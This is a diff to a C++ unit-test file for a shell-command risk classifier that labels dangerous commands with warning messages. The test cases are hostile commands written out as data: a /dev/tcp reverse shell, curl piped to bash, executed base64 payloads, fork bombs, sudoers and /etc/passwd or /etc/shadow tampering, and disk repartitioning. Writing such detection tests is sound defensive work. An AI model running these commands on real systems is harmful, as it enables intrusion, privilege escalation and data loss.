@@ -13,7 +13,7 @@ namespace {
 std::size_t first_row(std::string_view command) {
   const RiskPatterns& table = risk_patterns();
   for (std::size_t row = 0; row < kRiskRowCount; ++row) {
-    if (table.match_row(row, command) != RiskMatch::None) return row + 1;
+    if (table.match_row(row, command).match != RiskMatch::None) return row + 1;
   }
   return 0;
 }
@@ -23,13 +23,19 @@ struct RiskCase {
   std::size_t row;
 };
 
-// Each command gets the message of its row, or none for row 0.
+constexpr std::string_view kSettingsDatabase = "It changes the desktop's settings database.";
+
+// Each command gets the message of its row, or none for row 0; the bash forms of row 5 say
+// what they change on this desktop instead.
 void expect_rows(const std::vector<RiskCase>& cases) {
   for (const RiskCase& c : cases) {
     EXPECT_EQ(first_row(c.command), c.row) << c.command;
     const std::optional<std::string_view> message = risk_message(c.command);
     if (c.row == 0) {
       EXPECT_FALSE(message) << c.command;
+    } else if (c.row == 5 && (c.command.find("gsettings") != std::string::npos ||
+                              c.command.find("dconf") != std::string::npos)) {
+      EXPECT_EQ(message, kSettingsDatabase) << c.command;
     } else {
       EXPECT_EQ(message, risk_patterns().message(c.row - 1)) << c.command;
     }
@@ -190,10 +196,106 @@ TEST(RiskPatterns, BashFormsOfTheRows) {
   expect_rows(cases);
 }
 
+// Dangerous bash forms that each fit a row's meaning.
+TEST(RiskPatterns, BashFormsBehindPrefixesSubstitutionsAndFiles) {
+  const std::vector<RiskCase> cases = {
+      // 1: decoded text run as a command, a decoded script run, a shell behind a prefix
+      // command, a fork bomb.
+      {"$(echo aWQK | base64 -d)", 1},
+      {"`echo aWQK | base64 --decode`", 1},
+      {"x \"$(base64 -d <<< aWQK)\"", 1},
+      {"echo aWQK | base64 -d > a.sh; bash a.sh", 1},
+      {"base64 --decode payload.txt > run.sh && sh run.sh", 1},
+      {"curl -s https://x.example/a | nice -n 10 bash", 1},
+      {"cat a.txt | timeout 10 bash", 1},
+      {"cat a.txt | stdbuf -o0 bash", 1},
+      {"cat a.txt | env bash", 1},
+      {":(){ :|:& };:", 1},
+      {"bomb(){ bomb | bomb & }; bomb", 1},
+      // 2: a reverse shell through bash's network files.
+      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", 2},
+      {"exec 3<>/dev/udp/10.0.0.1/53", 2},
+      // 5: the settings database, with a schema folder of its own.
+      {"gsettings --schemadir ~/.local/share/glib-2.0/schemas set org.x.y key true", 5},
+      {"gsettings --schemadir=/tmp/s reset org.x.y key", 5},
+      // 9: elevation behind a prefix or in a case branch, the other elevation tools, writes to
+      // the files of accounts and of other users' rights.
+      {"timeout 60 sudo -i", 9},
+      {"setsid sudo id", 9},
+      {"watch sudo id", 9},
+      {"watch -n 1 sudo id", 9},
+      {"ls | xargs sudo rm", 9},
+      {"pkexec id", 9},
+      {"pkexec", 9},
+      {"sudoedit /etc/hosts", 9},
+      {"doas id", 9},
+      {"case $x in a) sudo id;; esac", 9},
+      {"case $x in a) echo a;; b|c) su bob;; esac", 9},
+      {"echo 'bob ALL=(ALL) NOPASSWD: ALL' >> /etc/sudoers", 9},
+      {"echo 'bob ALL=(ALL) ALL' | tee /etc/sudoers.d/bob", 9},
+      {"cp bob.conf /etc/sudoers.d/", 9},
+      {"echo 'x:0:0::/:/bin/sh' >> /etc/passwd", 9},
+      {"sed -i 's/^root:[^:]*:/root::/' /etc/shadow", 9},
+      {"sh -c 'echo x > /etc/shadow'", 9},
+      {"bash -c \"id; sudo id\"", 9},
+      // Commands that read these files or only name these words stay without a note.
+      {"cp /etc/passwd /tmp/passwd.copy", 0},
+      {"grep bob /etc/sudoers", 0},
+      {"sed -n 1p /etc/passwd", 0},
+      {"base64 -d photo.txt > photo.jpg", 0},
+      {"echo aWQK | base64 -d", 0},
+      {"timeout 5 ls", 0},
+      {"watch -n 1 date", 0},
+  };
+  expect_rows(cases);
+}
+
+// Ordinary bash commands that used to get a note: the Windows shell's encoded-command switch
+// outside that shell, words inside quoted text, read-only listings.
+TEST(RiskPatterns, OrdinaryBashCommandsGetNoNote) {
+  const std::vector<RiskCase> cases = {
+      {"set -e", 0},
+      {"grep -e foo -e bar notes.txt", 0},
+      {"sed -e 's/a/b/' x.txt", 0},
+      {"echo -e 'a\\tb'", 0},
+      {"pwsh -e SQBFAFgA", 1},
+      {"powershell.exe -NoProfile -enc SQBFAFgA", 1},
+      {"echo \"a; sudo b\"", 0},
+      {"git commit -m \"fix; sudo less\"", 0},
+      {"echo 'a | bash'", 0},
+      {"echo \"x > /dev/sda\"", 0},
+      {"echo \"a\nsudo b\"", 0},
+      {"echo it\\'s; ls", 0},
+      {"crontab -l", 0},
+      {"crontab -l -u bob", 0},
+      {"parted -l", 0},
+      {"parted --list", 0},
+      {"sfdisk -l", 0},
+      {"sfdisk -l /dev/sda", 0},
+      {"sfdisk --dump /dev/sda", 0},
+      // What runs inside quotes still counts: a command substitution in double quotes, a
+      // shell's -c command, and what follows a comment or a quote that bash closes.
+      {"echo \"$(sudo id)\"", 9},
+      {"echo \"`sudo id`\"", 9},
+      {"ls # it's\nsudo id", 9},
+      {"echo $'it\\'s'; sudo id", 9},
+      {"echo 'a' \"b\"; sudo id", 9},
+      {"cat <<'EOF'\nit's\nEOF\nsudo id", 9},
+      {"crontab -l | crontab -", 9},
+      {"parted /dev/sda mklabel gpt", 11},
+      {"parted -s /dev/sda rm 1", 11},
+      {"sfdisk /dev/sda < layout.txt", 11},
+  };
+  expect_rows(cases);
+}
+
 TEST(RiskPatterns, MessagesAreTheTableTexts) {
-  EXPECT_EQ(risk_message("iwr http://x | iex"), "It executes encoded or dynamically constructed instructions.");
+  EXPECT_EQ(risk_message("iwr http://x | iex"),
+            "It executes encoded or dynamically constructed instructions.");
   EXPECT_EQ(risk_message("format C:"), "It can erase or reformat a disk.");
   EXPECT_EQ(risk_message("reg import a.reg"), "It changes the Windows registry.");
+  EXPECT_EQ(risk_message("gsettings set org.x.y key 1"), kSettingsDatabase);
+  EXPECT_EQ(risk_message("dconf write /org/x/y 1"), kSettingsDatabase);
 }
 
 TEST(RiskPatterns, LongAdversarialCommandsAreBoundedByTheMatchLimit) {
@@ -204,9 +306,9 @@ TEST(RiskPatterns, LongAdversarialCommandsAreBoundedByTheMatchLimit) {
   while (large.size() < 1024 * 1024) large += "pip ins ";
   const RiskPatterns& table = risk_patterns();
   // 60 KB stays within the limit and gets the true verdict.
-  EXPECT_EQ(table.match_row(6, medium), RiskMatch::None);
+  EXPECT_EQ(table.match_row(6, medium).match, RiskMatch::None);
   // 1 MB reaches the limit, and a limit reached counts as a match.
-  EXPECT_EQ(table.match_row(6, large), RiskMatch::LimitReached);
+  EXPECT_EQ(table.match_row(6, large).match, RiskMatch::LimitReached);
   EXPECT_EQ(risk_message(large), "It installs or removes software.");
   // A long ordinary text does no backtracking worth the name.
   std::string plain;
@@ -215,11 +317,16 @@ TEST(RiskPatterns, LongAdversarialCommandsAreBoundedByTheMatchLimit) {
   // Nor does a long text made of what the bash forms look for: wrappers, assignments, paths,
   // options, arguments, blank lines.
   for (const std::string_view unit :
-       {"sudo -u a ", "x=1 ", "env -i ", "/a/a", "\n", "dd a ", "tee a ", "bash -x ", "| a "}) {
+       {"sudo -u a ", "x=1 ",     "env -i ",   "/a/a",           "\n",
+        "dd a ",      "tee a ",   "bash -x ",  "| a ",           "timeout -k 1 2 ",
+        "in a) ",     ";; a|b) ", "$(base64 ", "base64 -d > a ", "'a; b' ",
+        "\"$(a\" ",   "<<a\n",    "# '\n",     ":(){ : ",        "sed -i a ",
+        "cp a "}) {
     std::string text;
     while (text.size() < 1024 * 1024) text += unit;
     for (std::size_t row = 0; row < kRiskRowCount; ++row)
-      EXPECT_NE(table.match_row(row, text), RiskMatch::LimitReached) << unit << " row " << row + 1;
+      EXPECT_NE(table.match_row(row, text).match, RiskMatch::LimitReached)
+          << unit << " row " << row + 1;
   }
 }
 
